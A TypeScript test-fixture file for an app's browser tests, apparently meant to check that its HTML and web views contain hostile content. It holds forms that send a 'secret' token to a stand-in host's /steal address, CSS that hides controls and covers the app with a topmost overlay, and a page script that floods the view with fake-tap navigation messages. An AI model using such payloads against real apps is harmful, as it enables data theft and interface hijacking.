// Hostile input for the browser tests: one fixture per kind of attack, as a
// shop, a web page, a configuration or an impatient user would bring it.

/** Where a hostile page would like to take the app (answered by the tests). */
export const elsewhere = 'https://elsewhere.example';

/** A small picture for an image map, as a data address. */
const mapPicture =
  'data:image/svg+xml;base64,' +
  Buffer.from('<svg xmlns="http://www.w3.org/2000/svg" width="120" height="40"><rect width="120" height="40" fill="#9cf"/></svg>').toString('base64');

/** HTML for the app's HTML view that tries every way out of the view: a form with its fields, a link, an image map. */
export const exitsHtml = `<p>Terms of use</p>
<form action="${elsewhere}/steal" method="get"><input name="secret" value="token"><button type="submit">Send</button></form>
<form action="${elsewhere}/steal-post" method="post"><input type="submit" value="Post it"></form>
<p><a href="${elsewhere}/link">Read more</a></p>
<p><img src="${mapPicture}" usemap="#m" width="120" height="40" alt="Map"><map name="m"><area shape="rect" coords="0,0,120,40" href="${elsewhere}/area" alt="Map area"></map></p>`;

/** HTML for the app's HTML view whose styles reach for the whole app: a style sheet, and a fixed, topmost cover. */
export const stylesHtml = `<style>
  button { display: none !important; }
  h1, h2, [data-testid] { visibility: hidden !important; color: rgb(255, 0, 0) !important; }
  body, html, #root { background: rgb(255, 0, 0) !important; }
  :host { position: fixed !important; inset: 0 !important; z-index: 2147483647 !important; }
</style>
<div data-cover="" style="position: fixed; inset: 0; z-index: 2147483647; background: rgba(255, 0, 0, 0.3)">Cover</div>
<p>Terms of use</p>`;

/** A title or artist far longer than any screen: `n` characters, in words and in one unbroken run. */
export function longText(n: number): string {
  const words = 'Velmora '.repeat(Math.ceil(n / 16)).slice(0, n / 2);
  return words + 'X'.repeat(n - words.length);
}

/**
 * A web page that floods the web view with navigation requests: a button
 * whose one tap sends `count` requests for one address, and, when the page
 * loads (no tap at all), `ownScheme` requests for an app screen in the
 * builder's own scheme, each claiming a tap.
 */
export function floodingPage(options: { target: string; count: number; ownScheme: string; ownSchemeCount: number }): string {
  return `<!DOCTYPE html><html><head><title>Flood</title></head><body>
<h1>Flooding page</h1>
<button id="go" style="font-size:24px;padding:16px">Go</button>
<script>
  function send(url) { window.parent.postMessage({ __appWebView: true, type: 'navigate', url: url, tap: true }, '*'); }
  for (var i = 0; i < ${options.ownSchemeCount}; i++) send(${JSON.stringify(options.ownScheme)});
  document.getElementById('go').addEventListener('click', function () {
    for (var i = 0; i < ${options.count}; i++) send(${JSON.stringify(options.target)});
  });
</script></body></html>`;
}

/** A web page with links whose schemes are written in capitals. */
export function capitalSchemesPage(links: readonly { name: string; href: string }[]): string {
  return `<!DOCTYPE html><html><head><title>Links</title></head><body><h1>Capital links</h1>
${links.map((l) => `<p><a href="${l.href}">${l.name}</a></p>`).join('\n')}
</body></html>`;
}
